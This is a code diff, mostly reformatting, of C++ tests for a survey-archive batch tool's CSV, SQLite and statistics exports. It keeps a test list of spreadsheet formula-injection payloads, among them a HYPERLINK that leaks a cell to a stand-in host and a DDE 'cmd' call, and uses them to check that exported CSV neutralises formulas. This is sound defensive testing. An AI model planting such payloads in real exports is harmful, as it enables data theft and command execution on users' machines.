@@ -89,12 +89,7 @@ struct Db {
 // --- Spreadsheet safety -----------------------------------------------------
 
 const std::vector<std::string> hostile = {
-    "=HYPERLINK(\"http://x/?\"&A1,\"clique\")",
-    "+cmd|' /C calc'!A0",
-    "@SUM(1,2)",
-    "-2+3",
-    "\t=1+1",
-    "\r=1+1",
+    "=HYPERLINK(\"http://x/?\"&A1,\"clique\")", "+cmd|' /C calc'!A0", "@SUM(1,2)", "-2+3", "\t=1+1", "\r=1+1",
 };
 
 TEST(CsvText, GuardsEveryFormulaStartAndLeavesOtherTextAlone)
@@ -142,9 +137,8 @@ std::vector<std::string> gnumericCells(const std::string& path)
 
 std::size_t formulas(const std::vector<std::string>& cells)
 {
-    return static_cast<std::size_t>(std::count_if(cells.begin(), cells.end(), [](const std::string& c) {
-        return c.find("ValueType=") == std::string::npos;
-    }));
+    return static_cast<std::size_t>(std::count_if(
+        cells.begin(), cells.end(), [](const std::string& c) { return c.find("ValueType=") == std::string::npos; }));
 }
 
 bool haveProgram(const char* name)
@@ -171,16 +165,15 @@ TEST(CsvOutput, ASpreadsheetOpensEveryFileWithoutAFormulaWhileTheDatabaseKeepsTh
 
     // The check can see a formula: a raw CSV with one is read as one.
     writeBytes(work.file("cru.csv"), "a\r\n=1+1\r\n");
-    ASSERT_EQ(std::system(("ssconvert " + work.file("cru.csv") + " " + work.file("cru.gnumeric") + " 2>/dev/null")
-                              .c_str()),
-              0);
+    ASSERT_EQ(
+        std::system(("ssconvert " + work.file("cru.csv") + " " + work.file("cru.gnumeric") + " 2>/dev/null").c_str()),
+        0);
     ASSERT_EQ(formulas(gnumericCells(work.file("cru.gnumeric"))), 1u);
 
     std::size_t numbers = 0;
     for (const auto& e : fs::directory_iterator(csv)) {
         const std::string out = work.file(e.path().stem().string() + ".gnumeric");
-        ASSERT_EQ(std::system(("ssconvert " + e.path().string() + " " + out + " 2>/dev/null").c_str()), 0)
-            << e.path();
+        ASSERT_EQ(std::system(("ssconvert " + e.path().string() + " " + out + " 2>/dev/null").c_str()), 0) << e.path();
         const auto cells = gnumericCells(out);
         EXPECT_FALSE(cells.empty()) << e.path();
         EXPECT_EQ(formulas(cells), 0u) << e.path();
@@ -220,34 +213,41 @@ TEST(SqliteOutput, TwoRunsIntoOneDatabaseKeepOneCurrentArchivePerEstablishment)
     ASSERT_NE(second.status, 2) << second.err;
     EXPECT_NE(second.out.find("duplicados: 0;"), std::string::npos) << "within the run: none" << second.out;
 
-    Db d(db);
-    auto byFile = [&](const std::string& column) {
-        std::map<std::string, std::string> out;
-        const auto files = d.column("SELECT arquivo FROM arquivos ORDER BY arquivo");
-        const auto values = d.column("SELECT " + column + " FROM arquivos ORDER BY arquivo");
-        for (std::size_t i = 0; i < files.size() && i < values.size(); ++i)
-            out[fs::relative(files[i], work.path).string()] = values[i];
-        return out;
-    };
-    const std::map<std::string, std::string> duplicado{
-        {"run1/HOSP_b.zip", "1"}, {"run1/SIMP.zip", "1"}, {"run2/DIAG.zip", "0"},
-        {"run2/HOSP_a.zip", "1"}, {"run2/SIMP_z.zip", "1"}};
-    const std::map<std::string, std::string> vigente{
-        {"run1/HOSP_b.zip", "0"}, {"run1/SIMP.zip", "0"}, {"run2/DIAG.zip", "1"},
-        {"run2/HOSP_a.zip", "1"}, {"run2/SIMP_z.zip", "1"}};
-    EXPECT_EQ(byFile("duplicado"), duplicado);
-    EXPECT_EQ(byFile("vigente"), vigente);
-    EXPECT_EQ(d.one("SELECT gravado_em FROM arquivos WHERE arquivo LIKE '%HOSP_a.zip'").substr(0, 10), "2005-03-09");
+    {
+        Db d(db);
+        auto byFile = [&](const std::string& column) {
+            std::map<std::string, std::string> out;
+            const auto files = d.column("SELECT arquivo FROM arquivos ORDER BY arquivo");
+            const auto values = d.column("SELECT " + column + " FROM arquivos ORDER BY arquivo");
+            for (std::size_t i = 0; i < files.size() && i < values.size(); ++i)
+                out[fs::relative(files[i], work.path).string()] = values[i];
+            return out;
+        };
+        const std::map<std::string, std::string> duplicado{{"run1/HOSP_b.zip", "1"},
+                                                           {"run1/SIMP.zip", "1"},
+                                                           {"run2/DIAG.zip", "0"},
+                                                           {"run2/HOSP_a.zip", "1"},
+                                                           {"run2/SIMP_z.zip", "1"}};
+        const std::map<std::string, std::string> vigente{{"run1/HOSP_b.zip", "0"},
+                                                         {"run1/SIMP.zip", "0"},
+                                                         {"run2/DIAG.zip", "1"},
+                                                         {"run2/HOSP_a.zip", "1"},
+                                                         {"run2/SIMP_z.zip", "1"}};
+        EXPECT_EQ(byFile("duplicado"), duplicado);
+        EXPECT_EQ(byFile("vigente"), vigente);
+        EXPECT_EQ(d.one("SELECT gravado_em FROM arquivos WHERE arquivo LIKE '%HOSP_a.zip'").substr(0, 10),
+                  "2005-03-09");
 
-    // The establishments counted once through the views.
-    EXPECT_EQ(d.one("SELECT count(*) FROM T_CAD"), "5");
-    EXPECT_EQ(d.one("SELECT count(*) FROM vigentes_T_CAD"), "3");
-    EXPECT_EQ(d.one("SELECT count(DISTINCT NUMCAD) FROM vigentes_T_0511"), "3");
-    EXPECT_EQ(d.one("SELECT count(*) FROM vigentes_T_OBS"), "3");
-    EXPECT_EQ(d.one("SELECT count(*) FROM sqlite_master WHERE type = 'view' AND name LIKE 'vigentes_T_%'"), "10");
-    EXPECT_EQ(d.one("SELECT count(*) FROM sqlite_master WHERE type = 'index' AND name LIKE '%_sha256'"), "12");
-    EXPECT_EQ(d.one("PRAGMA journal_mode"), "delete");
-    EXPECT_FALSE(fs::exists(db + "-wal"));
+        // The establishments counted once through the views.
+        EXPECT_EQ(d.one("SELECT count(*) FROM T_CAD"), "5");
+        EXPECT_EQ(d.one("SELECT count(*) FROM vigentes_T_CAD"), "3");
+        EXPECT_EQ(d.one("SELECT count(DISTINCT NUMCAD) FROM vigentes_T_0511"), "3");
+        EXPECT_EQ(d.one("SELECT count(*) FROM vigentes_T_OBS"), "3");
+        EXPECT_EQ(d.one("SELECT count(*) FROM sqlite_master WHERE type = 'view' AND name LIKE 'vigentes_T_%'"), "10");
+        EXPECT_EQ(d.one("SELECT count(*) FROM sqlite_master WHERE type = 'index' AND name LIKE '%_sha256'"), "12");
+        EXPECT_EQ(d.one("PRAGMA journal_mode"), "delete");
+        EXPECT_FALSE(fs::exists(db + "-wal"));
+    }
 
     // A third run of the first folder again changes nothing but replaces its rows.
     ASSERT_NE(orvRun({"lote", "--sqlite", db, work.file("run1")}).status, 2);
@@ -319,8 +319,8 @@ TEST(Outputs, EveryOutputCreatesTheFoldersItIsGiven)
                            work.file("e/spss"), "--stata", work.file("f/stata"), "--relatorio", work.file("g/rel"),
                            work.file("in")});
     ASSERT_NE(r.status, 2) << r.err;
-    for (const char* f : {"a/b/csv/resumo.csv", "c/d/lote.db", "e/spss/resumo.sav", "f/stata/resumo.dta",
-                          "g/rel/relatorio.html"})
+    for (const char* f :
+         {"a/b/csv/resumo.csv", "c/d/lote.db", "e/spss/resumo.sav", "f/stata/resumo.dta", "g/rel/relatorio.html"})
         EXPECT_TRUE(fs::is_regular_file(work.file(f))) << f;
 }
 
@@ -340,7 +340,8 @@ TEST_P(StoppedRun, LeavesNoFileBehind)
     const Stopped c = GetParam();
     TempDir work;
     for (int i = 0; i < 6; ++i)
-        putArchive(work, work.file("in/HOSP_" + std::to_string(i) + ".zip"), answers("H", "000000000" + std::to_string(i)));
+        putArchive(work, work.file("in/HOSP_" + std::to_string(i) + ".zip"),
+                   answers("H", "000000000" + std::to_string(i)));
     const std::string out = work.file("saida");
     int pipeFds[2];
     ASSERT_EQ(::pipe(pipeFds), 0);
